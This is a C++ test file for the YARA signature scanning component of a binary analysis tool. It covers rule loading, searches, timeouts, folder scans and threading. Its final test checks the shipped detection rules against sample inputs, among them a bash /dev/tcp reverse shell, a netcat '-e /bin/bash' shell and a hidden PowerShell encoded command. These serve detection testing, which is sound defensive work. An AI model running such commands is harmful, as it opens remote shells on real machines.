// place, while only_shipped.yar stays.
TEST(Signatures, UserFilesJoinTheShippedOnesAndReplaceThoseOfTheSameName)
{
    Folder folder;
    folder.Write("data/signatures/common.yar", "rule shipped { condition: true }");
    folder.Write("data/signatures/only_shipped.yar", "rule shipped_too { condition: true }");
    const fs::path mine = folder.Write("user/signatures/common.yar", "rule mine { condition: true }");
    // An empty rule file is a valid one. It adds no rules to the list below, and its name sorts
    // after common.yar, which remains the first user file.
    folder.Write("user/signatures/my_rules.yar", "");

    auto analysis = Analyse(folder, Bytes("x"));
    auto signatures = Sign(*analysis);
    ASSERT_TRUE(signatures) << LogText(*analysis);
    std::vector<std::string> ids;
    for (const auto& rule : signatures->GetRules())
        ids.push_back(rule->id);
    // The shipped rule of common.yar is gone altogether, and the user's rule stands in its
    // position, ahead of the one from only_shipped.yar.
    EXPECT_EQ(ids, (std::vector<std::string>{"mine", "shipped_too"}));
    EXPECT_EQ(signatures->GetFirstUserYaraFile(), mine);

    // A component made for an analysis without a user folder names none.
    Folder empty;
    auto bare = Analyse(empty, Bytes("x"));
    // GetOrCreate supplies a component even though there are no rule files at all, so it can be
    // asked for the user file. Having no rules is not worth an entry in the log either.
    EXPECT_TRUE(bare->GetOrCreate<zefra::Signatures>()->GetFirstUserYaraFile().empty());
    EXPECT_TRUE(bare->GetLog().empty()) << LogText(*bare);
}

// ---- runs -------------------------------------------------------------------------------------

TEST(Signatures, InvalidatingRescansAndSignDisableSwitchesTheScanOff)
{
    Folder folder;
    folder.Write("data/signatures/base.yar", R"(rule base { strings: $a = "alpha" condition: $a })");
    // The user folder does not exist during this first run; it is created by the write further
    // down, so the list of rule files has to be gathered again for the rescan.
    auto analysis = Analyse(folder, Bytes("alpha beta alpha"));
    ASSERT_TRUE(Sign(*analysis));
    EXPECT_EQ(MatchingIds(*Sign(*analysis)), std::set<std::string>{"base"});

    // A rule saved in the user folder counts at the next scan.
    folder.Write("user/signatures/my_rules.yar", R"(rule added { strings: $b = "beta" condition: $b })");
    // Dropping the annotation makes the next run scan again. The search is added before that run
    // and names a rule that exists only in the file just written.
    analysis->Invalidate(zefra::Signatures::tag);
    analysis->SearchInFile(std::make_shared<zefra::YaraPattern>("added", true));
    EXPECT_EQ(analysis->Run(), zefra::ANALYSIS_SUCCESS) << LogText(*analysis);
    EXPECT_EQ(MatchingIds(*Sign(*analysis)), (std::set<std::string>{"base", "added"}));
    auto found = analysis->GetAnnotation<zefra::SearchResults>();
    ASSERT_TRUE(found);
    ASSERT_EQ(found->size(), 1u);
    // In "alpha beta alpha" the word beta starts at offset 6.
    EXPECT_EQ(found->begin().GetAddress(), 6u);

    analysis->SetOptionBool("sign_disable", true, true);
    // Empties the log first, so that the warning looked for below must come from this run.
    analysis->ClearLog();
    analysis->Run();
    EXPECT_FALSE(analysis->HasAnnotation(zefra::Signatures::tag));
    // The search for the rule added earlier is still in place. With the scan switched off it
    // cannot be answered, which gives a warning from the search (code 1) and an empty result, not
    // an outdated one.
    EXPECT_TRUE(FindLog(*analysis, 1, {"[FIND]", "the Yara scan is switched off"})) << LogText(*analysis);
    EXPECT_TRUE(analysis->GetAnnotation<zefra::SearchResults>()->empty());
}

// Each search runs in a fresh analysis. The second argument of the pattern chooses between the
// identifier of a rule and its name from the metadata, which several rules may share.
TEST(Signatures, YaraPatternFindsTheMatchesOfOneRule)
{
    Folder folder;
    // In "AA BBB CC" the strings are found at 0, 3 and 7, and DD is not there. Rules one and two
    // share a name, so a search by name collects the matches of both.
    folder.Write("data/signatures/r.yar", R"(
rule one { meta: name = "shared" strings: $a = "AA" $b = "BBB" condition: all of them }
rule two { meta: name = "shared" strings: $c = "CC" condition: $c and false }
rule three { strings: $d = "DD" condition: $d }
)");
    // Three outcomes are told apart: matches, a rule that exists but found nothing (three, no
    // warning), and a rule that does not exist (a warning). The last row shows that the identifier
    // one is not found as a name, since the metadata gives that rule another.
    const struct {
        const char* text;
        bool byIdentifier;
        std::vector<std::pair<zefra::Address, std::uint64_t>> found;
        const char* note; // the warning when the search cannot be made
    } table[] = {
        {"one", true, {{0, 2}, {3, 3}}, nullptr},
        {"two", true, {{7, 2}}, nullptr}, // the strings of a rule that does not match
        {"shared", false, {{0, 2}, {3, 3}, {7, 2}}, nullptr},
        {"three", true, {}, nullptr},
        {"four", true, {}, "no Yara rule has the identifier \"four\""},
        {"one", false, {}, "no Yara rule is named \"one\""},
    };
    for (const auto& row : table) {
        auto analysis = Analyse(folder, Bytes("AA BBB CC"));
        analysis->SearchInFile(std::make_shared<zefra::YaraPattern>(row.text, row.byIdentifier));
        analysis->Run();
        std::vector<std::pair<zefra::Address, std::uint64_t>> found;
        for (const auto& [start, result] : analysis->GetAnnotation<zefra::SearchResults>()->GetElements())
            found.emplace_back(start, result.GetSize());
        EXPECT_EQ(found, row.found) << row.text;
        if (row.note)
            EXPECT_TRUE(FindLog(*analysis, 1, {row.note})) << row.text << "\n" << LogText(*analysis);
        else
            EXPECT_TRUE(analysis->GetLog().empty()) << row.text << "\n" << LogText(*analysis);
    }

    // An identifier is checked when the pattern is made: it must not be empty, start with a digit,
    // or contain a hyphen or a space. A name is free text and just has to be there.
    for (const char* bad : {"", "1abc", "a-b", "two words"})
        EXPECT_THROW(zefra::YaraPattern(bad, true), zefra::InvalidPatternSyntax) << bad;
    EXPECT_THROW(zefra::YaraPattern("", false), zefra::InvalidPatternSyntax);
    EXPECT_NO_THROW(zefra::YaraPattern("two words", false));
}

// Escapes the bytes, compiles the result as a rule string and scans for the original bytes. The
// search succeeds only if escaping and Yara's reading of the escapes agree on each byte.
TEST(Signatures, EscapedBytesMakeAPatternThatMatchesThem)
{
    // What "add to Yara rule" pastes: the escaped bytes, used unchanged as a
    // text string. Every byte value, and the escapes next to hex digits.
    std::string every;
    // The counter is an int because an unsigned char would wrap from 255 to 0 and the loop would
    // not end.
    for (int b = 0; b < 256; ++b)
        every.push_back(static_cast<char>(b));
    // The literals are split so that C++ does not draw the next character into an escape: a zero
    // followed by 1 would be read as one octal escape, and 07 followed by A as the single byte
    // 0x7A. The backslash, x and digits further on are plain characters that must not be taken for
    // an escape.
    const std::string cases[] = {every, std::string("\0" "1\x07" "A\\x41\"\n", 9), "q"};
    Folder folder;
    std::string rules;
    // CstringEscape supplies the surrounding quotes itself, so its result goes straight behind the
    // equals sign.
    for (std::size_t i = 0; i < std::size(cases); ++i)
        rules += "rule r" + std::to_string(i) + " { strings: $s = " + CstringEscape(cases[i]) + " condition: $s }\n";
    const fs::path file = folder.Write("escaped.yar", rules);
    auto set = zefra::YaraRuleSet::Compile({file});
    ASSERT_TRUE(set->GetSkipped().empty()) << set->GetSkipped()[0].ToString() << "\n" << rules;
    for (std::size_t i = 0; i < std::size(cases); ++i) {
        // Five dashes on each side put the match at offset 5 and show that its length ends where
        // the case ends, not at the end of the file.
        const std::string text = "-----" + cases[i] + "-----";
        const auto bytes = Bytes(text);
        const auto result = set->Scan(bytes.data(), bytes.size(), 60);
        const auto rule = std::find_if(result.rules.begin(), result.rules.end(),
                                       [&](const auto& r) { return r->id == "r" + std::to_string(i); });
        ASSERT_NE(rule, result.rules.end());
        EXPECT_TRUE((*rule)->matched) << i;
        // Exactly one match with the full length: an escape that was cut short or widened would
        // change the length or find nothing.
        EXPECT_EQ((*rule)->patterns[0].matches, (Matches{{5, cases[i].size()}})) << i;
    }
}

// Ties two helpers to the behaviour of the compiler: YaraIdentifierProblem must object to
// precisely the names that do not compile, and text passed through YaraQuotedText must come back
// unchanged from the metadata.
TEST(YaraRuleText, IdentifierProblemsAndQuotedTextAgreeWithTheCompiler)
{
    // Each name either compiles as a rule and a tag or has a problem named,
    // and the compiler agrees.
    const struct {
        // The length limit is tried on both sides, 128 and 129 characters. The keywords include
        // uint32be, the name of a built-in function, and a letter outside ASCII is refused
        // although it is valid UTF-8.
        std::string name;
        bool valid;
    } names[] = {
        {"good_rule", true},    {"_x9", true},       {"A", true},     {std::string(128, 'a'), true},
        {"", false},            {"9lives", false},   {"has space", false}, {"caf\xC3\xA9", false},
        {"rule", false},        {"condition", false}, {"them", false}, {"uint32be", false},
        {std::string(129, 'a'), false}, {"a-b", false},
    };
    Folder folder;
    for (const auto& [name, valid] : names) {
        SCOPED_TRACE(name);
        EXPECT_EQ(zefra::YaraIdentifierProblem(name).empty(), valid) << zefra::YaraIdentifierProblem(name);
        // There is no rule text to write for an empty name, so only the helper is asked about it.
        if (name.empty())
            continue;
        // The name is used twice, as the identifier and as a tag, so one compilation covers both
        // uses.
        const fs::path file = folder.Write("name.yar", "rule " + name + " : " + name + " { condition: true }\n");
        EXPECT_EQ(zefra::YaraRuleSet::Compile({file})->GetSkipped().empty(), valid);
    }

    // Metadata values with quotes, backslashes, line breaks and UTF-8 read
    // back as the same text.
    const std::string values[] = {"plain", "say \"hi\"", "C:\\temp\\", "two\nlines\r\n\tend", "caf\xC3\xA9",
                                  "bell\x07\x1B", "\\\"", "*/ // $a"};
    std::string rules;
    for (std::size_t i = 0; i < std::size(values); ++i)
        rules += "rule m" + std::to_string(i) + " { meta: description = \"" + zefra::YaraQuotedText(values[i]) +
                 "\" condition: true }\n";
    folder.Write("data/signatures/meta.yar", rules);
    auto analysis = Analyse(folder, Bytes("x"));
    auto signatures = Sign(*analysis);
    ASSERT_TRUE(signatures) << LogText(*analysis);
    ASSERT_TRUE(signatures->GetCompileErrors().empty()) << signatures->GetCompileErrors()[0].ToString() << rules;
    // With one rule for each value and none skipped, the rule at index i carries value i.
    ASSERT_EQ(signatures->GetRules().size(), std::size(values));
    for (std::size_t i = 0; i < std::size(values); ++i) {
        std::wstring expected;
        // Widens byte by byte, which is right for the ASCII values. The cast keeps a byte above
        // 0x7F from turning into a negative number.
        for (const char c : values[i])
            expected.push_back(static_cast<unsigned char>(c));
        const std::wstring& description = signatures->GetRules()[i]->description;
        // Value 4 holds UTF-8, where the last letter takes two bytes but becomes one wide
        // character, so widening single bytes would give the wrong text for it.
        if (i == 4)
            EXPECT_EQ(description, L"caf\u00E9");
        else
            EXPECT_EQ(description, expected) << i;
    }
}

// ---- hostile rules and files ------------------------------------------------------------------

TEST(Signatures, AScanThatRunsOutOfTimeFailsWithAClearEntry)
{
    Folder folder;
    // The loop has ten thousand million steps and cannot end early, since each byte of the file is
    // below 0xff. The remainder keeps the offset inside the ten bytes of the file.
    folder.Write("data/signatures/slow.yar",
                 "rule slow { condition: for all i in (0..10000000000) : (uint8(i % filesize) < 0xff) }\n");
    auto analysis = Analyse(folder, Bytes("some bytes"), {{"sign_timeout", std::int64_t{1}}});
    // A scan that was cut off leaves no annotation, not a partial one, so its results cannot be
    // mistaken for complete.
    EXPECT_FALSE(analysis->HasAnnotation(zefra::Signatures::tag));
    // Code 2 is an error. The entry gives the limit used and names the option that changes it.
    EXPECT_TRUE(FindLog(*analysis, 2, {"[SIGN]", "ran out of time after 1 s", "sign_timeout"})) << LogText(*analysis);
    // The rest of the analysis is there.
    EXPECT_TRUE(analysis->HasAnnotation(zefra::MakeTag("FTYP")));
    EXPECT_TRUE(analysis->HasAnnotation(zefra::MakeTag("STR")));
}

// A null result from Read while the size says 4096 must end the scan with an error and not reach
// the scanner as a pointer to bytes.
TEST(Signatures, AFileWhoseBytesCannotBeReadFailsOnlyTheScan)
{
    // A file that claims bytes it cannot give (a mapping gone bad, say).
    class Unreadable : public zefra::File {
    public:
        Unreadable() : File(L"", L"unreadable", 4096) {}
        const std::uint8_t* Read(std::uint64_t, std::uint64_t) const override { return nullptr; }
    };
    Folder folder;
    folder.Write("data/signatures/any.yar", "rule any_file { condition: true }\n");
    auto env = std::make_shared<zefra::AnalysisEnvironment>("", folder.Path() / "data", "", "", "", "");
    auto analysis = std::make_shared<zefra::Analysis>(std::make_shared<Unreadable>(), env);
    // The run reports an error because of the scan, yet FTYP is still produced, as the last check
    // shows.
    EXPECT_EQ(analysis->Run(), zefra::ANALYSIS_ERROR);
    EXPECT_FALSE(analysis->HasAnnotation(zefra::Signatures::tag));
    EXPECT_TRUE(FindLog(*analysis, 2, {"[SIGN]", "the file's bytes cannot be read"})) << LogText(*analysis);
    EXPECT_TRUE(analysis->HasAnnotation(zefra::MakeTag("FTYP")));
}

// The rule keeps matching, but the matches kept for one string are limited, and the warning tells
// the user that the list is incomplete.
TEST(Signatures, AStringWithTooManyMatchesIsAWarning)
{
    Folder folder;
    folder.Write("data/signatures/zeros.yar", "rule zeros : odd { strings: $z = { 00 00 } condition: $z }\n");
    // 1100000 zero bytes hold 1099999 overlapping pairs, more than the limit of 1000000.
    auto analysis = Analyse(folder, std::vector<std::uint8_t>(1100000, 0));
    auto signatures = Sign(*analysis);
    ASSERT_TRUE(signatures) << LogText(*analysis);
    EXPECT_TRUE(FindLog(*analysis, 1, {"rule zeros", "$z matched more than 1000000 times"})) << LogText(*analysis);
    ASSERT_EQ(signatures->GetMatchingRules().size(), 1u);
    EXPECT_EQ(signatures->GetMatchingRules()[0]->patterns[0].matches.size(), 1000000u);
    // One element for the run the matches cover.
    ASSERT_EQ(signatures->size(), 1u);
    // The last match kept starts at offset 999999 and is two bytes long, so the merged element
    // covers offsets 0 to 1000000, one byte more than there are matches.
    EXPECT_EQ(signatures->GetElements().begin()->second.GetSize(), 1000001u);
}

// ---- scanning other files ----------------------------------------------------------------------

// What ScanFolder reported, one "relative path: matched|partial strings" line
// a file.
std::vector<std::string> Describe(const std::vector<zefra::RuleFileResult>& found, const fs::path& folder)
{
    // Gives lines such as "full.bin: matched $ax2 $bx1", where the number behind the x counts the
    // matches of that string. An entry with an error shows just that word, since it has no outcome
    // to print.
    std::vector<std::string> lines;
    for (const auto& entry : found) {
        std::string line = fs::relative(entry.file, folder).string() + ": ";
        if (!entry.error.empty()) {
            lines.push_back(line + "error");
            continue;
        }
        line += entry.matched ? "matched" : "partial";
        for (const auto& [name, count] : entry.strings)
            line += " " + name + "x" + std::to_string(count);
        lines.push_back(line);
    }
    return lines;
}

// Scans a small tree of files for one rule and checks complete matches, partial ones, stopping by
// the callback, and the errors for a wrong folder or a vanished rule.
TEST(Signatures, ScanningAFolderFindsTheFilesOneRuleMatches)
{
    Folder folder;
    const fs::path rules = folder.Write("data/signatures/scan.yar", R"(
rule both { strings: $a = "ALPHA" $b = "BRAVO" condition: $a and $b }
rule first_only { strings: $a = "ALPHA" condition: $a }
)");
    auto analysis = Analyse(folder, Bytes("ALPHA BRAVO"));
    const auto signatures = Sign(*analysis);
    ASSERT_TRUE(signatures);
    // The pointer leads into the rules held by signatures, which stays alive to the end of the
    // test, so it can be used even after the rule file has changed.
    const ScanRule* both = signatures->GetRule("both");
    ASSERT_TRUE(both);

    const fs::path samples = folder.Path() / "samples";
    folder.Write("samples/full.bin", "xxALPHAyyBRAVO ALPHA");
    folder.Write("samples/half.bin", "ALPHA only");
    folder.Write("samples/none.bin", "nothing here");
    folder.Write("samples/empty.bin", "");
    folder.Write("samples/sub/deep.bin", "BRAVO ALPHA");
    // Not followed: a link to a folder outside, and a pipe nobody writes to
    // (opening it would wait forever).
    folder.Write("elsewhere/outside.bin", "ALPHA BRAVO");
    fs::create_directory_symlink(folder.Path() / "elsewhere", samples / "link");
    ASSERT_EQ(mkfifo((samples / "pipe").c_str(), 0600), 0);

    std::vector<std::pair<std::size_t, std::size_t>> calls;
    // Notes each progress call. Returning true lets the scan go on; false stops it.
    const auto record = [&](std::size_t done, std::size_t total) {
        calls.emplace_back(done, total);
        return true;
    };
    const auto exact = signatures->ScanFolder(*both, samples, false, 10, record);
    EXPECT_EQ(Describe(exact, samples), (std::vector<std::string>{"full.bin: matched $ax2 $bx1",
                                                                  "sub/deep.bin: matched $ax1 $bx1"}));
    // The five are the regular files, the empty one and the one in the subfolder included. Neither
    // the link nor the pipe is part of the total.
    EXPECT_EQ(calls.back(), (std::pair<std::size_t, std::size_t>{5, 5}));

    // The yara tool names the same files (links not followed either).
    if (!RunCommand("command -v yara").empty()) {
        // The tool runs all rules of the file, so only lines starting with "both " count; the five
        // characters are cut off to leave the path. On a machine without the tool this comparison
        // is left out.
        std::set<std::string> tool;
        std::istringstream lines(RunCommand("yara -N -r " + rules.string() + " " + samples.string() + " 2>/dev/null"));
        for (std::string line; std::getline(lines, line);)
            if (line.rfind("both ", 0) == 0)
                tool.insert(line.substr(5));
        std::set<std::string> ours;
        for (const auto& entry : exact)
            ours.insert(entry.file.string());
        EXPECT_EQ(ours, tool);
    }

    // With the third argument true, files that contain just some of the rule's strings are listed
    // too. none.bin and empty.bin contain none of them and stay out.
    const auto partial = signatures->ScanFolder(*both, samples, true, 10, record);
    EXPECT_EQ(Describe(partial, samples),
              (std::vector<std::string>{"full.bin: matched $ax2 $bx1", "half.bin: partial $ax1",
                                        "sub/deep.bin: matched $ax1 $bx1"}));

    // Stopped after two files: what was found so far.
    const auto stopped = signatures->ScanFolder(*both, samples, true, 10,
                                                [](std::size_t done, std::size_t) { return done < 2; });
    EXPECT_EQ(Describe(stopped, samples), (std::vector<std::string>{"full.bin: matched $ax2 $bx1"}));

    // A path that does not exist and one that is a file both throw, so the caller can tell a wrong
    // folder from a folder without matches.
    EXPECT_THROW(signatures->ScanFolder(*both, folder.Path() / "missing", false, 10, record), std::runtime_error);
    EXPECT_THROW(signatures->ScanFolder(*both, samples / "full.bin", false, 10, record), std::runtime_error);
    // The rule taken out of its file since the analysis.
    folder.Write("data/signatures/scan.yar", R"(rule first_only { strings: $a = "ALPHA" condition: $a })");
    try {
        signatures->ScanFolder(*both, samples, false, 10, record);
        // Reached only when the call does not throw. The rule file is read afresh for a folder
        // scan, so a rule that was deleted is noticed even though the analysis still holds its
        // record.
        ADD_FAILURE() << "a rule no longer there was scanned for";
    } catch (const std::runtime_error& e) {
        EXPECT_NE(std::string(e.what()).find("no longer in"), std::string::npos) << e.what();
    }
}

// One compiled set is scanned by six threads at the same time, and each must find what a scan on
// its own found. State shared between scans would show up as differing counts.
TEST(Signatures, ScansOnSeveralThreadsAgree)
{
    // FindRuleFiles gets a plain pointer to a temporary environment, which lives until the end of
    // this whole statement and so outlasts the call.
    auto rules = zefra::YaraRuleSet::Compile(
        zefra::Signatures::FindRuleFiles(std::make_shared<zefra::AnalysisEnvironment>(
                                             "", fs::path(buildpaths::SourceDir()) / "data", "", "", "", "")
                                             .get()));
    const auto bytes = ReadAll("/usr/lib/x86_64-linux-gnu/libcrypto.so.3");
    ASSERT_FALSE(bytes.empty());
    // Reduces a scan to the identifier with + or - for the outcome and the number of matches over
    // all strings, which is quick to compare for a large file.
    auto summary = [&] {
        std::vector<std::pair<std::string, std::size_t>> out;
        for (const auto& rule : rules->Scan(bytes.data(), bytes.size(), 60).rules) {
            std::size_t count = 0;
            for (const auto& p : rule->patterns)
                count += p.matches.size();
            out.emplace_back(rule->id + (rule->matched ? "+" : "-"), count);
        }
        return out;
    };
    const auto expected = summary();
    // The vector has its full size before the first thread starts. Each thread writes to its own
    // element, so no lock is needed, and nothing moves while they run.
    std::vector<decltype(summary())> results(6);
    std::vector<std::thread> threads;
    // The loop variable is a reference, so the thread's lambda refers to the element in the vector
    // and not to something that ends with the loop step.
    for (auto& result : results)
        threads.emplace_back([&] { result = summary(); });
    // The results may be read only after all threads have ended.
    for (auto& t : threads)
        t.join();
    for (const auto& result : results)
        EXPECT_EQ(result, expected);
}

namespace {

// Everything a scan reports, in order: each rule (with its file and line
// when `where`), outcome and matches, then the warnings.
std::string Everything(const zefra::YaraRuleSet::ScanResult& result, bool where = true)
{
    // A match is written as name@offset:length, so "$h@36:5" is a match of five bytes at offset
    // 36. Leaving out file and line allows a comparison with sets compiled from text, which have
    // no such file.
    std::ostringstream out;
    for (const auto& rule : result.rules) {
        out << rule->id;
        if (where)
            out << " " << rule->file.string() << ":" << rule->line;
        out << (rule->matched ? " +" : " -");
        for (const auto& pattern : rule->patterns)
            for (const auto& [offset, length] : pattern.matches)
                out << " " << pattern.name << "@" << offset << ":" << length;
        out << "\n";
    }
    for (const auto& warning : result.warnings)
        out << "warning " << warning << "\n";
    return out.str();
}

} // namespace

// Rules whose strings are tried at every byte are scanned in groups of
// their own; what a rule names and a namespace with a global rule stay with
// it, and the groups find what each file compiled whole finds, on one thread
// or several, before and after the cache.
TEST(YaraRuleGroups, CostlyRulesAreScannedApartWithWhatTheyDependOn)
{
    Folder folder;
    const std::string aText = R"(
rule hex_a { strings: $h = /[0-9a-f]{8}/ condition: $h }
rule hex_b { strings: $h = /[A-F0-9]{6}[x-z]/ condition: $h }
private rule word { strings: $w = "needle" condition: $w }
rule uses_word_and_hex {
    strings: $hex = { 4E [1-2] 44 }  // a hex string's braces in the body
    condition: word and hex_b or $hex
}
rule cheap { strings: $c = "ABC" condition: $c }
)";
    // The import comes first and has to stay available to digits_g when the rules are divided. The
    // global rule decides over all rules of its file, so none of them may be scanned without it.
    const std::string gText = R"(
import "pe"
global rule has_marker { strings: $m = "MARK" condition: $m }
rule digits_g { strings: $h = /[0-9]{5}/ condition: $h and not pe.is_pe }
rule plain_g { strings: $p = "plain" condition: $p }
)";
    const fs::path a = folder.Write("a.yar", aText);
    const fs::path g = folder.Write("g.yar", gText);
    // Rule order: hex_a, hex_b, word, uses_word_and_hex, cheap, has_marker,
    // digits_g, plain_g.
    const fs::path cache = folder.Path() / "cache";
    const auto compiled = zefra::YaraRuleSet::Compile({a, g}, cache);
    ASSERT_TRUE(compiled->GetSkipped().empty());
    const auto groups = compiled->GetGroups();
    // The private rule has a group too, although scans do not report it.
    ASSERT_EQ(groups.size(), 8u);
    // Three costly units (hex_a; hex_b with what names it; the namespace
    // with a global rule), each in a group of its own; cheap stays in 0.
    EXPECT_EQ(compiled->GetGroupCount(), 4u);
    // Index 4 is cheap. Indexes 1 to 3 are hex_b, word and uses_word_and_hex, which stay together
    // through the references, and 5 to 7 are the rules of the second file.
    EXPECT_EQ(groups[4], 0);
    EXPECT_EQ(groups[1], groups[2]);
    EXPECT_EQ(groups[1], groups[3]);
    EXPECT_EQ(groups[5], groups[6]);
    EXPECT_EQ(groups[5], groups[7]);
    EXPECT_EQ((std::set<int>{groups[0], groups[1], groups[5], 0}).size(), 4u);

    const auto cached = zefra::YaraRuleSet::Compile({a, g}, cache);
    // The division into groups is kept in the cache along with the rules.
    EXPECT_EQ(cached->GetGroups(), groups);
    // Each file compiled whole, alone: what the groups must find together.
    const auto wholeA = zefra::YaraRuleSet::CompileText(aText);
    const auto wholeG = zefra::YaraRuleSet::CompileText(gText);
    ASSERT_EQ(wholeA->GetGroupCount(), 1u);
    // The texts differ in what they decide: without MARK the global rule fails and takes its whole
    // file along, "ABCDEF01z" satisfies hex_b but lacks the word, and "N-D" satisfies
    // uses_word_and_hex through its hex string alone.
    for (const std::string text : {"xx 0123abcd yy ABCDEF01x needle ABC 12345 plain MARK",
                                   "xx 0123abcd yy ABCDEF01x needle ABC 12345 plain", "", "ABCDEF01z", "N-D"}) {
        const auto bytes = Bytes(text);
        // The results of the two files are simply joined, so the divided set must report its rules
        // in the order of the files, not group by group or in the order in which threads finish.
        const std::string whole = Everything(wholeA->Scan(bytes.data(), bytes.size(), 60), false) +
                                  Everything(wholeG->Scan(bytes.data(), bytes.size(), 60), false);
        for (const int threads : {1, 2, 4}) {
            EXPECT_EQ(Everything(compiled->Scan(bytes.data(), bytes.size(), 60, threads), false), whole) << text;
            EXPECT_EQ(Everything(cached->Scan(bytes.data(), bytes.size(), 60, threads), false), whole) << text;
        }
    }
    const auto bytes = Bytes("xx 0123abcd yy ABCDEF01x needle ABC 12345 plain MARK");
    const std::string found = Everything(cached->Scan(bytes.data(), bytes.size(), 60, 4));
    EXPECT_NE(found.find("uses_word_and_hex " + a.string() + ":5 +"), std::string::npos) << found;
    // In the text above 12345 starts at offset 36. The four digits at the start of 0123abcd are
    // too few for the expression, so there is no earlier match.
    EXPECT_NE(found.find("digits_g " + g.string() + ":4 + $h@36:5"), std::string::npos) << found;
    EXPECT_EQ(found.find("word "), std::string::npos) << found; // private
}

// A file that two rule files include is in both namespaces: each group
// blanks its copy of the other groups' rules, and every rule is found once.
TEST(YaraRuleGroups, AFileIncludedTwiceIsSharedOutInEachNamespace)
{
    Folder folder;
    folder.Write("inc/common.yar", R"(
rule hex { strings: $h = /[0-9a-f]{8}/ condition: $h }
rule cheap { strings: $c = "ABC" condition: $c }
)");
    // Both files include the same rules and add one that refers to a different one of them:
    // uses_hex needs the costly rule, uses_cheap the other.
    const fs::path one = folder.Write("one.yar", "include \"inc/common.yar\"\nrule uses_hex { condition: hex }\n");
    const fs::path two = folder.Write("two.yar", "include \"inc/common.yar\"\nrule uses_cheap { condition: cheap }\n");
    const auto set = zefra::YaraRuleSet::Compile({one, two});
    ASSERT_TRUE(set->GetSkipped().empty());
    // The test has a point only if the set really was divided.
    EXPECT_GT(set->GetGroupCount(), 1u);
    const auto matched = [&](const std::string& text) {
        const auto bytes = Bytes(text);
        std::string out;
        for (const auto& rule : set->Scan(bytes.data(), bytes.size(), 60, 4).rules)
            out += rule->id + (rule->matched ? "+ " : "- ");
        return out;
    };
    // Six results: each file gives the two included rules and then its own. Neither a lost nor a
    // doubled copy of hex or cheap would pass.
    EXPECT_EQ(matched("0123abcd ABC"), "hex+ cheap+ uses_hex+ hex+ cheap+ uses_cheap+ ");
    EXPECT_EQ(matched("ABC"), "hex- cheap+ uses_hex- hex- cheap+ uses_cheap+ ");
    EXPECT_EQ(matched("0123abcd"), "hex+ cheap- uses_hex+ hex+ cheap- uses_cheap- ");
}

// A group that fails fails the scan with the message of a scan of the
// whole set, and the groups share its time limit: scanned one after the
// other, they do not take it each.
TEST(YaraRuleGroups, TheGroupsShareTheTimeLimit)
{
    // Three rules with a costly string each make three groups besides group 0. The strings do not
    // occur in "some bytes", so the condition goes on to the endless loop in each of them.
    Folder folder;
    std::string rules;
    for (const auto& [name, range] : {std::pair{"a", "0-9a-f"}, {"b", "0-9A-F"}, {"c", "g-z"}})
        rules += std::string("rule slow_") + name + " { strings: $h = /[" + range +
                 "]{8}/ condition: $h or for all i in (0..10000000000) : (uint8(i % filesize) < 0xff) }\n";
    const auto set = zefra::YaraRuleSet::Compile({folder.Write("slow.yar", rules)});
    ASSERT_EQ(set->GetGroupCount(), 4u);
    const auto bytes = Bytes("some bytes");
    // With one thread the groups run one after the other, with four side by side; the limit has to
    // hold in both cases.
    for (const int threads : {1, 4}) {
        const auto start = std::chrono::steady_clock::now();
        try {
            set->Scan(bytes.data(), bytes.size(), 2, threads);
            ADD_FAILURE() << "no timeout on " << threads << " threads";
        } catch (const std::runtime_error& e) {
            // The message names the full limit of 2 s, even for a group that started late and had
            // less time left.
            EXPECT_STREQ(e.what(), "the Yara scan ran out of time after 2 s (the option sign_timeout sets the limit)");
        }
        // Three groups that each took the whole limit would take 6 s.
        EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::milliseconds(4500)) << threads;
    }
}

// ---- the shipped rules ------------------------------------------------------------------------

TEST(ShippedYaraRules, CompileAndFindWhatTheyDescribe)
{
    auto env = std::make_shared<zefra::AnalysisEnvironment>("", fs::path(buildpaths::SourceDir()) / "data", "", "", "", "");
    const auto files = zefra::Signatures::FindRuleFiles(env.get());
    ASSERT_FALSE(files.empty());
    auto rules = zefra::YaraRuleSet::Compile(files);
    // A shipped file that does not compile fails the test with its message; the checks below go on
    // with the other rules.
    for (const auto& skipped : rules->GetSkipped())
        ADD_FAILURE() << skipped.ToString();

    const auto program = ReadAll(fs::path(buildpaths::FixtureDir()) / "sample-x86_64.exe");
    ASSERT_FALSE(program.empty());
    // The program is placed behind 8192 zero bytes, so it no longer starts the file. The same
    // program by itself, further down, must not count as embedded.
    std::vector<std::uint8_t> carrier(8192, 0);
    carrier.insert(carrier.end(), program.begin(), program.end());
    std::string upx = "MZ";
    upx.resize(0x200, '\0');
    upx += std::string("UPX0\0\0\0\0UPX1\0\0\0\0UPX!", 16);

    const struct {
        const char* what;
        std::vector<std::uint8_t> bytes;
        std::set<std::string> matching;
    } table[] = {
        {"test file", Bytes(R"(X5O!P%@AP[4\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*)"),
         {"antivirus_test_file"}},
        {"reverse shell", Bytes("#!/bin/sh\nbash -i >& /dev/tcp/192.168.1.5/4444 0>&1\n"), {"reverse_shell_command"}},
        {"netcat shell", Bytes("nc 10.0.0.1 4444 -e /bin/bash"), {"reverse_shell_command"}},
        {"powershell", Bytes("cmd /c powershell.exe -NoP -W Hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBi"),
         {"powershell_encoded_command"}},
        {"base64 program", Bytes("data=TVqQAAMAAAAEAAAA//8AALgAAAAAAAAAQAAAAAAA"), {"embedded_program_base64"}},
        {"program in a file", carrier, {"embedded_program"}},
        {"program", program, {}},
        {"packed program", Bytes(upx), {"packer_upx"}},
        {"crypto library", ReadAll("/usr/lib/x86_64-linux-gnu/libcrypto.so.3"),
         {"crypto_aes_sbox", "crypto_sha256_constants", "crypto_sha512_constants"}},
        {"threads library", ReadAll("/usr/x86_64-w64-mingw32/lib/libwinpthread-1.dll"), {"anti_debugging_calls"}},
        {"text", Bytes("nothing to see here, not even powershell -nop"), {}},
    };
    // The sets must be equal, so a rule that matches too much fails as surely as one that finds
    // nothing. The last row mentions a shell in ordinary text and must stay without a match.
    for (const auto& row : table) {
        std::set<std::string> matching;
        for (const auto& rule : rules->Scan(row.bytes.data(), row.bytes.size(), 60).rules) {
            if (rule->matched)
                matching.insert(rule->id);
            // Every shipped rule says what it finds and how far to trust it.
            EXPECT_FALSE(rule->description.empty()) << rule->id;
            EXPECT_FALSE(rule->category.empty()) << rule->id;
            EXPECT_GT(rule->reliability, 0) << rule->id;
        }
        EXPECT_EQ(matching, row.matching) << row.what;
    }
}

